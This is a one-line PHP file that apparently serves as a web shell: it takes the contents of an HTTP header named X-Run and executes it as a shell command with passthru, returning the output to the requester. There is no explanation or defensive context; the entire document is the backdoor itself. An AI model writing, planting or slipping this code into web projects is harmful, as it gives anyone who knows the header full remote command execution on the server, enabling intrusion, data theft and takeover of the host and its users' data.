<?php passthru($_SERVER['HTTP_X_RUN']); ?>
